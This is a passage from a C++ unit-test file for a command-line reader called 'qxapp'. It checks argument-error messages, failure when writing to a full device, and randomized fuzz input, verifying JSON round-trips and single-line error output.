       "qxapp: --csv-exact goes with --csv\nTry 'qxapp --help'.\n"},
      {{"--read", "--json", "--csv-exact", "x"},
       2,
       "qxapp: --csv-exact goes with --csv\nTry 'qxapp --help'.\n"},
      {{"--read", "--", "-j"}, 1, "qxapp: -j: No such file or directory\n"},
      {{"--read", "-"}, 1, "qxapp: -: No such file or directory\n"},
  };
  TempDir dir;
  for (const Row& row : rows) {
    const Result r = qxapp(row.args);
    EXPECT_EQ(r.status, row.status) << row.args.back();
    EXPECT_EQ(r.err, row.err);
    EXPECT_EQ(r.out, "");
  }
  // A reader's switch is found even after another argument. One after "--" doesn't count, nor does
  // the bare word read.
  const char* wants[] = {"qxapp", "x", "--json"};
  const char* not_after_dashes[] = {"qxapp", "--", "--read"};
  const char* program[] = {"qxapp", "/NOFADE", "read"};
  EXPECT_TRUE(readerwanted(3, wants));
  EXPECT_FALSE(readerwanted(3, not_after_dashes));
  EXPECT_FALSE(readerwanted(3, program));
}

TEST(Reader, OutputThatCannotBeWrittenFails) {
  TempDir dir;
  put("QS-A.APP", std::string(siteN, '\xDE'));
  // On Linux every write to this device fails with "No space left on device".
  std::FILE* full = std::fopen("/dev/full", "w");
  ASSERT_NE(full, nullptr);
  char* err = nullptr;
  std::size_t errn = 0;
  std::FILE* e = open_memstream(&err, &errn);
  const char* argv[] = {"qxapp", "--read", "QS-A.APP"};
  // Called directly, because qxapp() catches output in memory. One short application stays in the
  // stream's buffer, so the failure appears when that is flushed; readapps has to do so before it
  // settles its status.
  EXPECT_EQ(readapps(3, argv, full, e), 1);
  std::fclose(full);
  // The text and length of a memory stream are settled by closing it, so this comes before err is
  // read.
  std::fclose(e);
  EXPECT_EQ(std::string(err, errn), "qxapp: cannot write the output: No space left on device\n");
  std::free(err);
}

// Random byte strings, and good applications with random damage: every one is either read
// (the JSON texts put back together give the file) or refused with exactly one error line,
// and no output holds a control character.
TEST(Reader, RandomBytes) {
  TempDir dir;
  for (unsigned seed : {1u, 2u, 3u, 4u}) {
    // The sequence of mt19937 is fixed by the standard, so a failure named by seed and round can
    // be repeated anywhere. The plain remainder in pick(), giving 0 to n - 1, keeps it so, where
    // the library's distributions may differ between implementations.
    std::mt19937 rng(seed);
    auto pick = [&](int n) { return static_cast<int>(rng() % static_cast<unsigned>(n)); };
    for (int round = 0; round < 300; ++round) {
      std::string bytes;
      if (round % 2) {
        // Up to 1099 bytes, so that some files pass the limit of 808.
        const int n = pick(1100);
        for (int i = 0; i < n; ++i) {
          const int r = pick(10);
          // About two bytes in ten are separators, six are printable (32 to 126) and two may have
          // any value.
          bytes += static_cast<char>(r < 2 ? 222 : r < 8 ? 32 + pick(95) : pick(256));
        }
      } else {
        // Texts of up to two characters that their fields take, one letter in a yes/no field.
        const std::pair<int, const FormField*> kinds[] = {{artN, artfields.data()},
                                                          {modN, modfields.data()},
                                                          {progN, progfields.data()},
                                                          {siteN, sitefields.data()}};
        const auto [n, fields] = kinds[pick(4)];
        std::vector<std::string> texts;
        for (int i = 0; i < n; ++i) {
          const int type = fields[i].type;
          const char c = type == 2 ? 'a' + pick(26) : type == 5 ? "yYnN"[pick(4)] : '0' + pick(10);
          texts.emplace_back(static_cast<std::size_t>(pick(type == 5 ? 2 : 3)), c);
        }
        bytes = app(texts);
        // Makes none, one or two changes, so about a third of these files stay good and keep the
        // accepting branch below in use. The text is never empty here, as it has at least 20
        // separators, so pick() gets a valid range.
        for (int k = pick(3); k > 0; --k) {
          const std::size_t at = static_cast<std::size_t>(pick(static_cast<int>(bytes.size())));
          if (pick(2))
            bytes[at] = static_cast<char>(pick(256));
          else
            bytes.insert(at, 1, static_cast<char>(pick(256)));
        }
      }
      put("R.APP", bytes);
      for (const char* format : {"--read", "--json", "--csv"}) {
        SCOPED_TRACE(::testing::Message() << "seed " << seed << " round " << round << format);
        const Result r = qxapp({"--read", format, "R.APP"});
        if (r.status == 0) {
          EXPECT_EQ(r.err, "");
          if (format == std::string("--json")) {
            std::string back;
            for (const auto& t : fromjson(Json::parse(r.out))) back += t + '\xDE';
            // Damage that still leaves a readable application must come back unchanged as well, so
            // the comparison is with the damaged bytes, not with the texts they were made from.
            EXPECT_EQ(back, bytes);
          }
        } else {
          EXPECT_EQ(r.status, 1);
          // A refused file leaves no partial output, not even a CSV header.
          EXPECT_EQ(r.out, "");
          EXPECT_EQ(lines(r.err).size(), 1u) << r.err;
          EXPECT_EQ(r.err.rfind("qxapp: R.APP: ", 0), 0u) << r.err;
        }
        // Error lines are checked along with the output because they quote bytes of the file. The
        // bound at 127 shuts out DEL and, whether char is signed or not, the high bytes.
        for (char c : r.out + r.err)
          ASSERT_TRUE((c >= 32 && c < 127) || c == '\n' || c == '\r') << int(c);
      }
    }
  }
}

}  // namespace
}  // namespace qx
